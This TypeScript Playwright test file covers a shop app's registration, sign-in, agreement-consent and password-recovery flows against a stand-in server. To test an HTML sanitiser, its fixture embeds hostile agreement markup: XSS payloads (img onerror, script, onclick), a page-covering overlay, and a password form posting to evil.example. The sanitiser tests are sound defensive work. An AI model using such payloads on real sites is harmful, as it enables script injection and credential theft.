// Accounts in the phone viewport against the stand-in server: registration with the demo captcha and the SMS
// code, consent through the two agreement popups, sign-in with the seeded user, and password recovery.
import { after, before, describe, it } from 'node:test'
import assert from 'node:assert/strict'
import type { Locator } from 'playwright-core'
import { frame, languageSettled, open, sent, stored, toastShown, until, visit, type Harness } from './harness'

/**
 * These are compared with what topRoute returns, so they keep the leading slash and carry no
 * query.
 */
const LOGIN = '/pages/me/login/login'
const REGISTER = '/pages/me/register/register'
const FORGET = '/pages/me/forget-password/forget-password'
const ME = '/pages/tabbar/me/me'

// The sanitiser's rows for inline styles, each a paragraph of the agreement found by its class: the style it
// is sent with, and the computed style it must end up with (text and box formatting kept; positioning,
// layers, transforms, addresses and anything off the keep list gone).
const STYLE_ROWS: { name: string; style: string; computed: Record<string, string> }[] = [
  {
    name: 'row-text',
    style:
      'text-align:center;color:#cc0000;font-size:18px;font-weight:700;font-style:italic;' +
      'text-decoration:underline;line-height:30px',
    computed: {
      textAlign: 'center',
      color: 'rgb(204, 0, 0)',
      fontSize: '18px',
      fontWeight: '700',
      fontStyle: 'italic',
      textDecorationLine: 'underline',
      lineHeight: '30px',
    },
  },
  {
    name: 'row-box',
    style: 'background-color:#ffeecc;margin:4px 8px;padding:6px 0 0;width:200px;height:40px',
    computed: {
      backgroundColor: 'rgb(255, 238, 204)',
      marginLeft: '8px',
      marginTop: '4px',
      paddingTop: '6px',
      width: '200px',
      height: '40px',
    },
  },
  {
    name: 'row-cover',
    style: 'position:fixed;z-index:9999;top:0;left:0;right:0;bottom:0;transform:scale(3);color:#0000cc',
    computed: { position: 'static', zIndex: 'auto', transform: 'none', top: 'auto', color: 'rgb(0, 0, 204)' },
  },
  {
    name: 'row-address',
    // The second address is written with a CSS escape for its "u".
    style:
      'background-color:#00cc00;background-image:url(/static/common/avatar.png);' +
      'border-image:\\75 rl(/static/common/avatar.png) 30;display:none;visibility:hidden',
    computed: {
      backgroundColor: 'rgb(0, 204, 0)',
      backgroundImage: 'none',
      borderImageSource: 'none',
      display: 'block',
      visibility: 'visible',
    },
  },
]

// The tests share one page and one server, and their order matters. Registration leaves its user
// signed in, so the next two start with signOut. The last test changes the seeded user's password,
// so the sign-in with "abc123" has to come before it.
describe('accounts', () => {
  let h: Harness
  // The route lives in the address's hash: "#/pages/a?id=1" loses its "#", is decoded, and is cut
  // at "?" to give "/pages/a".
  const topRoute = () => h.page.evaluate(() => decodeURIComponent(location.hash.slice(1)).split('?')[0])

  /** Signs out the way the app's sign-out leaves storage; the adopted language stays. */
  async function signOut(): Promise<void> {
    // The user is held in two places, inside `state` and under `userinfo`, and both are cleared.
    // The other fields of `state` are spread back, and AGREE_STATUS is left alone, so consent
    // given in one test still counts in the next.
    await h.page.evaluate(() => {
      const state = JSON.parse(localStorage.getItem('state') ?? '{}')
      localStorage.setItem('state', JSON.stringify({ ...state, userinfo: {}, hasLogin: false }))
      localStorage.removeItem('userinfo')
    })
  }

  /** Waits out the reading countdown of the open popup and accepts it. */
  async function accept(popup: Locator, text: string): Promise<void> {
    // The countdown has to be seen running, so accept must be called while it still is: once
    // `.wait` has gone, this line times out.
    await popup.locator('.wait').waitFor()
    // The label reads like "(3S)" followed by the text, with a single digit for the seconds. The
    // text goes into the pattern unescaped, so it must hold no characters special to a regular
    // expression.
    assert.match(await popup.locator('.wait').innerText(), new RegExp(`^\\(\\dS\\)${text}$`))
    // The button appears only after the countdown, which therefore has to end within these 7
    // seconds.
    await popup.locator('.accept').waitFor({ timeout: 7000 })
    assert.equal(await popup.locator('.accept').innerText(), text)
    await popup.locator('.accept').click()
  }

  before(async () => {
    h = await open({
      // The agreement's broken picture below fails to load on purpose.
      allowErrors: [/status of 404 .*\/x$/],
      // The agreement as a hostile server might send it: the script parts must not survive.
      overrides: {
        '/main/yhxy': {
          code: 1,
          data: {
            value:
              '<h3>Quorvel平台服务协议</h3><p style="position:fixed;inset:0">欢迎使用Quorvel商城。</p>' +
              '<img src="x" onerror="window.__xss=1"><script>window.__xss=2</script>' +
              '<style>body{background:rgb(255,0,0)}</style>' +
              '<form action="https://evil.example/"><input name="pwd"><textarea></textarea><select></select><button>提交</button></form>' +
              '<a href="https://example.com/terms" onclick="window.__xss=3">完整条款</a><img src="/static/common/avatar.png" alt="图">' +
              STYLE_ROWS.map((r) => `<p class="${r.name} van-overlay" style="${r.style}">${r.name}</p>`).join(
                '',
              ),
          },
        },
      },
    })
    await languageSettled(h)
  })
  after(() => h.close())

  it('registers with the captcha and code 123456, consents through both popups and lands on the me tab', async () => {
    await visit(h, LOGIN)
    const login = frame(h, LOGIN)
    await login.getByText('注册', { exact: true }).click()
    const reg = frame(h, REGISTER)
    await reg.waitFor()
    await h.shot('register-empty')

    await reg.locator('input[name=tel]').fill('13900000001')
    await reg.locator('.code-btn').click()
    // The code button opens the captcha first; the SMS request goes out once this check has been
    // tapped.
    const check = reg.getByText('点击完成验证', { exact: true })
    await check.waitFor()
    await h.shot('register-captcha')
    await check.click()
    await toastShown(h, '验证码已发送，演示环境验证码为123456')
    // Exactly one request, carrying the ticket and random string that the captcha handed over. A
    // second one would mean that the tap on the code button had already sent a message.
    const sms = sent(h, '/msg/sendRegSms')
    assert.equal(sms.length, 1)
    assert.equal(sms[0].form.tel, '13900000001')
    assert.match(sms[0].form.ticket, /^demo-/)
    assert.ok(sms[0].form.randstr)
    // Polled with any number of seconds, since the label changes while it is being read.
    await until(async () => /^\d+秒后发送$/.test(await reg.locator('.code-btn').innerText()), 'the countdown')

    await reg.locator('input[name=verCode]').fill('123456')
    await reg.locator('input[name=pwd]').fill('abc123')
    await reg.locator('.tick').click()
    await h.shot('register-filled')
    await reg.locator('.submit').click()
    await toastShown(h, '注册成功')

    // Both popups belong to the registration page and are told apart by position: the service
    // agreement is 0, the privacy agreement 1.
    const popups = reg.locator('.agree-popup')
    await accept(popups.nth(0), '我已阅读并同意Quorvel平台服务协议')
    // The second popup follows the acceptance of the first. Waiting here makes sure the screenshot
    // shows it, and its countdown must still be running when accept looks for it.
    await popups.nth(1).locator('.wait').waitFor()
    await h.shot('register-privacy-popup')
    await accept(popups.nth(1), '我已阅读并同意Quorvel平台隐私协议')

    await until(async () => (await topRoute()) === ME, 'the switch to the me tab')
    const userinfo = await stored(h, 'userinfo')
    assert.equal(userinfo.tel, '13900000001')
    assert.ok(userinfo.token)
    assert.equal(await stored(h, 'tel'), '13900000001')
    // Consent given at registration does not set this mark, which is why the next test still meets
    // the agreement at sign-in.
    assert.equal(await stored(h, 'AGREE_STATUS'), null)
    const me = frame(h, ME)
    // Polled because the route can change before the tab has drawn the new user's name.
    await until(
      async () => (await me.locator('.name').first().innerText()) === '用户0001',
      "the new user's name on the me tab",
    )
    await h.shot('register-me-tab')
  })

  it('signs in the seeded user after reading the service agreement, and goes back to the me tab', async () => {
    await signOut()
    await visit(h, ME)
    const me = frame(h, ME)
    // Sign-in is opened from the me tab, not by its address, so that there is a page to go back to
    // afterwards.
    await me.getByText('立刻登录', { exact: true }).click()
    const login = frame(h, LOGIN)
    await login.waitFor()
    await h.shot('login-empty')

    await login.locator('input[name=tel]').fill('13800138000')
    await login.locator('input[name=pwd]').fill('abc123')
    await login.locator('.tick').click()
    await h.shot('login-filled')
    await login.locator('.submit').click()
    // A first sign-in on this device: the record is not kept until the service agreement is accepted.
    const popup = login.locator('.agree-popup').nth(0)
    await popup.locator('.wait').waitFor()
    // The popup can be open before its text has arrived, so the checks below wait for the text
    // element.
    await until(async () => (await popup.locator('.agreement-text').count()) > 0, 'the agreement text')
    assert.match(await popup.locator('.agreement-text').innerText(), /欢迎使用Quorvel商城/)
    // The sanitiser's table: scripts, event attributes, style sheets and attributes, forms gone; links and
    // pictures kept.
    const body = popup.locator('.agreement-text')
    for (const gone of [
      'script',
      '[onerror]',
      '[onclick]',
      'style',
      'form',
      'input',
      'textarea',
      'select',
      'button',
    ])
      assert.equal(await body.locator(gone).count(), 0, gone)
    // This paragraph was sent with only `position` and `inset`. With both dropped nothing is left,
    // and the attribute itself has to be gone, not merely empty.
    assert.equal(await body.locator('p', { hasText: '欢迎使用Quorvel商城。' }).getAttribute('style'), null)
    for (const row of STYLE_ROWS) {
      const p = body.locator(`p.${row.name}`)
      // Each row was sent with two classes, such as "row-text van-overlay"; only the first may
      // come back.
      assert.equal(await p.getAttribute('class'), row.name, `${row.name}: the controls' classes dropped`)
      // The function runs inside the page and cannot see this scope, so the property names are
      // passed as an argument. Only the properties a row lists are read, which lets deepEqual
      // compare the two objects whole.
      const computed = await p.evaluate(
        (el, names) => Object.fromEntries(names.map((n) => [n, getComputedStyle(el)[n as any]])),
        Object.keys(row.computed),
      )
      assert.deepEqual(computed, row.computed, row.name)
    }
    // Computed values alone would not show a declaration that stayed in the attribute without
    // taking effect, so the attribute text is searched too.
    assert.equal(await body.locator('[style*="url"], [style*="position"], [style*="z-index"]').count(), 0)
    assert.equal(await body.locator('a[href="https://example.com/terms"]').innerText(), '完整条款')
    assert.equal(await body.locator('img[src="/static/common/avatar.png"]').count(), 1)
    // The agreement's own style sheet would have painted the body this red.
    assert.notEqual(
      await h.page.evaluate(() => getComputedStyle(document.body).backgroundColor),
      'rgb(255, 0, 0)',
    )
    // Each script part sets a number of its own: 1 for the picture's error handler, 2 for the
    // script element, 3 for the link's click. Null means that none of them has run.
    assert.equal(await h.page.evaluate(() => (window as any).__xss ?? null), null)
    await h.shot('login-agreement-popup')
    // The server has already answered the first sign-in, but the user must not be stored before
    // consent.
    assert.equal(await stored(h, 'userinfo'), null)
    await accept(popup, '我已阅读并同意Quorvel平台服务协议')
    assert.equal(await stored(h, 'AGREE_STATUS'), 1)

    // Accepting the agreement does not finish the sign-in, so the form is submitted again.
    await login.locator('.submit').click()
    await until(async () => (await stored(h, 'userinfo'))?.tel === '13800138000', 'the stored user')
    // One request for each tap on submit: the first ended in the agreement popup, the second
    // stored the user. Index 1 is therefore the one that counted.
    assert.equal(sent(h, '/user/login').length, 2)
    assert.equal(sent(h, '/user/login')[1].form.login_type, 'pwd')
    await until(async () => (await topRoute()) === ME, 'the way back to the me tab')
    await until(
      async () => (await me.locator('.name').first().innerText()) === '小橙子',
      'the name on the me tab',
    )
  })

  it('recovers a password with an SMS code and signs in with the new one', async () => {
    await signOut()
    await visit(h, LOGIN)
    await frame(h, LOGIN).getByText('找回密码?', { exact: true }).click()
    const forget = frame(h, FORGET)
    await forget.waitFor()
    await forget.locator('input[name=tel]').fill('13800138000')
    // No captcha stands before the code on this page: the toast follows the tap directly.
    await forget.locator('.code-btn').click()
    await toastShown(h, '验证码已发送，演示环境验证码为123456')
    // The countdown is worded differently here than on the registration page, hence the separate
    // pattern.
    await until(
      async () => /^\d+s后重试$/.test(await forget.locator('.code-btn').innerText()),
      'the countdown',
    )
    // The new password differs from the seeded "abc123", so the sign-in below can only succeed if
    // the reset reached the server.
    await forget.locator('input[name=pwd]').fill('a-much-longer-password')
    await forget.locator('input[name=verCode]').fill('123456')
    await forget.locator('.tick').click()
    await h.shot('forget-password')
    await forget.locator('.submit').click()
    await toastShown(h, '密码重置成功，请使用新密码登录')
    await until(async () => (await topRoute()) === LOGIN, 'the way back to sign-in')

    const login = frame(h, LOGIN)
    await login.locator('input[name=tel]').fill('13800138000')
    await login.locator('input[name=pwd]').fill('a-much-longer-password')
    await login.locator('.tick').click()
    await login.locator('.submit').click()
    // A single submit is enough this time: AGREE_STATUS is still 1 from the previous test, so no
    // agreement popup comes between.
    await until(
      async () => (await stored(h, 'userinfo'))?.tel === '13800138000',
      'the sign-in with the new password',
    )
  })
})
